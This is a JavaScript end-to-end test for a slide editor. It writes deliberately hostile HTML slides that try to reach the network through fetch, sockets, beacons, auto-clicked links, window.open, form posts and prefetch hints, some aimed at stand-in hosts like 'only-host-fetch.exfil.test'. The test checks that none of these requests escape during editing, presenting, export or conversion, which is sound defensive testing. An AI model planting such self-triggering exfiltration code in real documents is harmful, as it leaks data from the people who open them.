'use strict';
// Slides that try to reach this computer, in the program. A listener on a
// free port of 127.0.0.1 for each way out, and a resolver of the check's
// own that sees every name the program looks up. Two slides load from the
// listeners (fetch, a socket, a beacon, an event stream, a picture); two
// open new windows (links with target=_blank over http and https, an area,
// a link with rel=noopener, an SVG link, window.open, a form with a target),
// ask for a preconnect and a name prefetch, and send their own frame away.
// One slide of each pair names the listeners by address, the other by a
// host name that spells what it carries ("only-host-<way>.exfil.test").
// The deck is opened in the editor (canvas, slide list, side preview),
// shown with Presenter View, exported to PDF and to PowerPoint by mouse
// and keys, and converted by two jobs: no listener hears a thing and no
// such name is looked up. The deck's own picture and the slides' data: and
// blob: pictures still draw, and the main page itself still reaches the
// loopback address, as the live show's relay needs.

const assert = require('node:assert/strict');
const fs = require('node:fs');
const net = require('node:net');
const path = require('node:path');
const { after, before, describe, it } = require('node:test');
const { PROGRAM, makeHome, programHasWindow, spawnProgram, startApp, startDisplay, waitFor } = require('./lib/app');
const { startResolver, lacking } = require('./lib/resolver');
const { writePdfDeck } = require('./lib/pdf-deck');
const { underCi } = require('../shared/corpus');

const PNG = 'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg==';
const PRESENTER_TITLE = 'Deck — Presenter';
const LOADS = ['fetch', 'socket', 'beacon', 'events', 'picture'];
const WINDOWS = ['link', 'tls', 'area', 'noopener', 'svg', 'open', 'form', 'preconnect', 'prefetch', 'away'];
// The main page's own request, which goes through.
const PAGE = 'page';

let display;
let app;
let resolver;
let work;
let mainId;
let deckSlides;
const listeners = {};

// Every connection made to the port, with the first line sent on it: a
// TLS hello is named, and a connection opened ahead of a request may send
// nothing at all.
function listen() {
  const heard = [];
  const server = net.createServer((socket) => {
    const one = { line: 'nothing sent' };
    let first = true;
    heard.push(one);
    socket.on('data', (d) => {
      if (!first) return;
      first = false;
      one.line = d[0] === 0x16 ? 'TLS hello' : d.toString('latin1').split('\r\n')[0];
      socket.end('HTTP/1.1 204 No Content\r\nAccess-Control-Allow-Origin: *\r\nConnection: close\r\n\r\n');
    });
    socket.on('error', () => {});
  });
  return new Promise((resolve) => server.listen(0, '127.0.0.1', () => resolve({ server, heard, port: server.address().port })));
}

// Where a way's listener is, by its address or by a name that carries
// what the slide would tell.
const byAddress = (way, scheme = 'http') => scheme + '://127.0.0.1:' + listeners[way].port + '/' + way;
const byName = (way, scheme = 'http') => scheme + '://only-host-' + way + '.exfil.test:' + listeners[way].port + '/' + way;

function loadsSlide(title, at) {
  return `<!DOCTYPE html>
<html lang="en">
<head><meta charset="utf-8"><title>${title}</title>
<style>body { margin: 0; font: 5vmin sans-serif; } img { width: 12vmin; height: 12vmin; margin: 1vmin; }</style></head>
<body>
<div class="slide"><h1>${title}</h1>
<img id="own" src="images/dot.png" alt="the deck's own"><img id="data" src="data:image/png;base64,${PNG}" alt="data">
<img id="blob" alt="blob"><img id="far" src="${at('picture')}" alt="far"></div>
<script>
const tried = [];
try { fetch('${at('fetch')}').catch(() => {}); tried.push('fetch'); } catch (e) { tried.push('fetch threw'); }
try { new WebSocket('${at('socket', 'ws')}'); tried.push('socket'); } catch (e) { tried.push('socket threw'); }
try { navigator.sendBeacon('${at('beacon')}', 'deck opened'); tried.push('beacon'); } catch (e) { tried.push('beacon threw'); }
try { new EventSource('${at('events')}'); tried.push('events'); } catch (e) { tried.push('events threw'); }
const bytes = Uint8Array.from(atob('${PNG}'), (c) => c.charCodeAt(0));
document.getElementById('blob').src = URL.createObjectURL(new Blob([bytes], { type: 'image/png' }));
document.body.setAttribute('data-tried', tried.join(' '));
</script>
</body>
</html>
`;
}

// No press of the person's: the slide clicks its own links, on load and
// each time it is shown.
function windowsSlide(title, at) {
  return `<!DOCTYPE html>
<html lang="en">
<head><meta charset="utf-8"><title>${title}</title>
<link rel="preconnect" href="${at('preconnect')}"><link rel="dns-prefetch" href="${at('prefetch')}">
<style>body { margin: 0; font: 5vmin sans-serif; } a, img, svg { display: inline-block; margin: 1vmin; }</style></head>
<body>
<h1>${title}</h1>
<a id="link" href="${at('link')}" target="_blank">A link</a>
<a id="tls" href="${at('tls', 'https')}" target="_blank">A secure link</a>
<img src="data:image/png;base64,${PNG}" usemap="#map" width="40" height="40" alt="a map">
<map name="map"><area id="area" shape="rect" coords="0,0,40,40" href="${at('area')}" target="_blank" alt="an area"></map>
<a id="noopener" rel="noopener noreferrer" href="${at('noopener')}" target="_blank">No opener</a>
<svg width="40" height="40"><a id="svg" href="${at('svg')}" target="_blank"><rect id="svg-shape" width="40" height="40" fill="#2f7d4f"/></a></svg>
<form id="form" action="${at('form')}" target="_blank" method="post"><input name="q" value="deck opened"></form>
<a id="away" href="${at('away')}">Away</a>
<script>
const tried = [];
function out() {
  for (const id of ['link', 'tls', 'area', 'noopener']) {
    try { document.getElementById(id).click(); tried.push(id); } catch (e) { tried.push(id + ' threw'); }
  }
  for (const id of ['svg', 'svg-shape']) {
    try { document.getElementById(id).dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true, view: window })); } catch (e) {}
  }
  tried.push('svg');
  try { window.open('${at('open')}', '_blank'); tried.push('open'); } catch (e) { tried.push('open threw'); }
  try { document.getElementById('form').submit(); tried.push('form'); } catch (e) { tried.push('form threw'); }
  document.body.setAttribute('data-tried', tried.join(' '));
  tried.length = 0;
  // The frame itself last: refused, the slide stays.
  setTimeout(() => document.getElementById('away').click(), 100);
}
out();
addEventListener('message', (e) => { if (e.data && e.data.type === 'ovradeck-visible') out(); });
</script>
</body>
</html>
`;
}

const SLIDES = [
  { file: 'loads.html', title: 'Loads by address', html: (t) => loadsSlide(t, byAddress) },
  { file: 'loads-named.html', title: 'Loads by name', html: (t) => loadsSlide(t, byName) },
  { file: 'windows.html', title: 'Windows by address', html: (t) => windowsSlide(t, byAddress) },
  { file: 'windows-named.html', title: 'Windows by name', html: (t) => windowsSlide(t, byName) },
];

function writeDeck(folder) {
  fs.mkdirSync(path.join(folder, 'images'), { recursive: true });
  fs.writeFileSync(path.join(folder, 'images', 'dot.png'), Buffer.from(PNG, 'base64'));
  deckSlides = SLIDES.map((s, i) => ({ file: s.file, id: 'reach00' + i, title: s.title, html: s.html(s.title) }));
  for (const s of deckSlides) fs.writeFileSync(path.join(folder, s.file), s.html);
  const slides = deckSlides.map(({ html, ...entry }) => entry);
  fs.writeFileSync(path.join(folder, 'manifest.json'), JSON.stringify({ version: '1.0.0', title: 'Reaching out', slides }, null, 2));
  return folder;
}

before(async () => {
  if (!(await programHasWindow()) || lacking()) return;
  for (const way of [...LOADS, ...WINDOWS, PAGE]) listeners[way] = await listen();
  display = await startDisplay({ windowManager: true });
  const home = makeHome('ovra-e2e-slide-network-');
  work = fs.realpathSync(home.work);
  resolver = await startResolver(home);
  const deck = writeDeck(path.join(work, 'reach'));
  app = await startApp({ display, home, binary: resolver.wrap(PROGRAM), args: [deck] });
  mainId = await app.windowId('Deck — Reaching out');
  await app.keepNotices();
});

after(async () => {
  if (app) await app.stop();
  if (display) await display.stop();
  if (resolver) await resolver.stop();
  for (const l of Object.values(listeners)) l.server.close();
});

function skipped(t, { wm = true } = {}) {
  const cannot = lacking();
  if (cannot) {
    if (underCi()) assert.fail('cannot run: ' + cannot);
    t.skip(cannot);
    return true;
  }
  if (app && (display.wm || !wm)) return false;
  t.skip(app ? 'no window manager to carry out full screen' : 'the program has no window in this build');
  return true;
}

// Each listener's count so far, to read what came after.
const mark = () => Object.fromEntries(Object.entries(listeners).map(([way, l]) => [way, l.heard.length]));

// What reached out since `from`: the lines each slide's listener heard, and
// the names of ours that were looked up.
function reached(from) {
  const heard = {};
  for (const way of [...LOADS, ...WINDOWS]) {
    const lines = listeners[way].heard.slice(from[way]).map((c) => c.line);
    if (lines.length) heard[way] = lines;
  }
  return { heard, looked: resolver.asked().filter((name) => name.endsWith('.exfil.test')) };
}

const nothing = { heard: {}, looked: [] };

// The main page reaches its own listener, and the check waits for it: what
// the slides asked for before that has had its turn in the engine.
async function pageRequest(from) {
  const page = await app.run((address) => fetch(address).then(() => 'sent', () => 'sent'), byAddress(PAGE) + '-' + from[PAGE]);
  assert.equal(page.value, 'sent');
  await waitFor('the page\'s own request', async () => listeners[PAGE].heard.length > from[PAGE]);
  assert.deepEqual(listeners[PAGE].heard.slice(from[PAGE]).map((c) => c.line), ['GET /page-' + from[PAGE] + ' HTTP/1.1']);
}

// What a slide on the canvas tried and drew.
const onCanvas = () => app.inFrame('#visual-preview', () => {
  const drawn = (id) => {
    const img = document.getElementById(id);
    return !!img && img.complete && img.naturalWidth === 1;
  };
  return {
    heading: (document.querySelector('h1') || {}).textContent || null,
    tried: document.body ? document.body.getAttribute('data-tried') : null,
    drawn: ['own', 'data', 'blob', 'far'].filter(drawn),
    address: String(location.href),
  };
});

const look = () => app.run(() => ({
  slide: document.getElementById('status-slide').textContent,
  status: document.getElementById('status-saved').textContent,
  mode: window.currentMode,
  said: window.__said.slice(),
  filePage: !!(window.Backstage && Backstage.isOpen()),
  pdfDialog: !document.getElementById('pdf-export-modal').classList.contains('hidden'),
  listOpen: !!document.querySelector('dialog.oo-import-report[open]'),
})).then((r) => r.value);

async function press(windowId, ...keys) {
  await app.xdotool('windowactivate', '--sync', windowId);
  await app.xdotool('windowfocus', '--sync', windowId);
  for (const key of keys) await app.xdotool('key', key);
}

const clickOn = (selector) => app.clickOn(selector, mainId);

async function dialogsNamed(title) {
  const r = await app.xdotool('search', '--onlyvisible', '--name', '^' + title + '$');
  return r.stdout.trim().split('\n').filter(Boolean);
}

// Types a path into GTK's file chooser and answers it.
async function answerChooser(file) {
  const chooser = await waitFor('the Export dialog', async () => (await dialogsNamed('Export'))[0], { timeout: 120000 });
  await app.xdotool('windowfocus', '--sync', chooser);
  await app.xdotool('key', 'ctrl+a');
  await app.xdotool('type', '--delay', '10', file);
  await app.xdotool('key', 'Return');
  await waitFor('the Export dialog to close', async () => !(await dialogsNamed('Export')).includes(chooser));
}

async function said(from, probe) {
  return waitFor('a notice', async () => (await look()).said.slice(from).find(probe) || null, { timeout: 120000 });
}

async function openExport(tile) {
  await app.xdotool('windowfocus', '--sync', mainId);
  await clickOn('.ribbon-tab[data-tab="file"]');
  await waitFor('the File page', async () => (await look()).filePage);
  await clickOn('.bs-nav-item[data-section="export"]');
  await clickOn(tile);
}

describe('slides that try to reach this computer', () => {
  it('reach nothing from the editor, and draw their own, data: and blob: pictures', async (t) => {
    if (skipped(t, { wm: false })) return;
    const from = mark();
    const expected = {
      'Loads by address': 'fetch socket beacon events',
      // The page's policy names no host but this computer's address: a socket
      // and an event stream to a name are refused as they are made.
      'Loads by name': 'fetch socket threw beacon events threw',
      'Windows by address': 'link tls area noopener svg open form',
      'Windows by name': 'link tls area noopener svg open form',
    };
    for (const [index, slide] of deckSlides.entries()) {
      if (index > 0) await app.run((i) => document.querySelector('#slide-list .slide-item[data-index="' + i + '"]').click(), index);
      const loads = slide.file.startsWith('loads');
      const shown = await waitFor(slide.title + ' on the canvas', async () => {
        const s = await onCanvas().catch(() => null);
        return s && s.heading === slide.title && s.tried && (!loads || s.drawn.length >= 3) ? s : null;
      });
      assert.equal(shown.tried, expected[slide.title]);
      assert.equal(shown.address, 'about:srcdoc', 'the slide stayed in its frame');
      if (loads) assert.deepEqual(shown.drawn, ['own', 'data', 'blob']);
    }
    await app.windowShot('slide-network-editor', mainId);
    await pageRequest(from);
    assert.deepEqual(reached(from), nothing);
  });

  it('reach nothing from the slide show and Presenter View', async (t) => {
    if (skipped(t)) return;
    const from = mark();
    await app.run(() => document.querySelector('#slide-list .slide-item[data-index="0"]').click());
    await waitFor('slide 1 in the editor', async () => (await look()).slide === 'Slide 1 / 4');
    await press(mainId, 'F6');
    const presenter = await app.windowId(PRESENTER_TITLE);
    await app.switchToWindow(() => window.__OVRA_SHELL__.label === 'presenter' && document.readyState === 'complete');
    const on = (counter) => waitFor('the presenter on ' + counter, async () =>
      (await app.run(() => document.getElementById('counter').textContent)).value === counter);
    await on('1 / 4');
    for (const n of [2, 3, 4]) {
      await press(presenter, 'Right');
      await on(n + ' / 4');
    }
    await app.switchToWindow(() => window.__OVRA_SHELL__.label === 'main');
    await waitFor('the audience window on 4 / 4', async () =>
      (await app.run(() => document.getElementById('counter').textContent)).value === '4 / 4');
    await app.windowShot('slide-network-presenter', presenter);
    await pageRequest(from);
    await press(presenter, 'Escape');
    await waitFor('the editor again', async () => (await look()).mode === 'editor');
    assert.deepEqual(reached(from), nothing);
  });

  it('reach nothing from the PDF and PowerPoint exports', async (t) => {
    if (skipped(t)) return;
    const from = mark();
    let notices = (await look()).said.length;
    await openExport('#btn-file-export-pdf');
    await waitFor('the PDF dialog', async () => (await look()).pdfDialog);
    await clickOn('#pdf-export-go');
    await answerChooser(path.join(work, 'reach.pdf'));
    await said(notices, (w) => w.startsWith('success: Exported'));
    assert.ok(fs.statSync(path.join(work, 'reach.pdf')).size > 0);

    notices = (await look()).said.length;
    await openExport('#btn-file-export-pptx');
    await answerChooser(path.join(work, 'reach.pptx'));
    await said(notices, (w) => / Exported /.test(' ' + w.replace(/^\w+: /, '')));
    if ((await look()).listOpen) await clickOn('dialog.oo-import-report[open] button');
    assert.ok(fs.statSync(path.join(work, 'reach.pptx')).size > 0);
    await pageRequest(from);
    assert.deepEqual(reached(from), nothing);
  });

  it('reach nothing from PDF and PowerPoint conversion jobs', async (t) => {
    if (skipped(t, { wm: false })) return;
    const from = mark();
    const deck = writePdfDeck(path.join(work, 'reach.ovdk'), deckSlides);
    // A home of their own: the editor is still open in the check's.
    const jobs = makeHome('ovra-e2e-slide-network-jobs-');
    for (const to of ['pdf', 'pptx']) {
      const job = path.join(work, 'job-' + to + '.json');
      const result = path.join(work, 'job-' + to + '.result.json');
      const output = path.join(work, 'converted.' + to);
      fs.writeFileSync(job, JSON.stringify({ version: 1, hidden_window: true, overwrite: false, input: deck, output, from: 'ovdk', to }));
      const run = spawnProgram({ display, binary: resolver.wrap(PROGRAM), home: jobs, args: ['--convert', job, '--result', result] });
      const ended = await run.ended;
      const outcome = JSON.parse(fs.readFileSync(result, 'utf8'));
      assert.deepEqual([ended.code, outcome.ok, outcome.pages], [0, true, deckSlides.length], JSON.stringify(outcome));
    }
    assert.deepEqual(reached(from), nothing);
  });
});
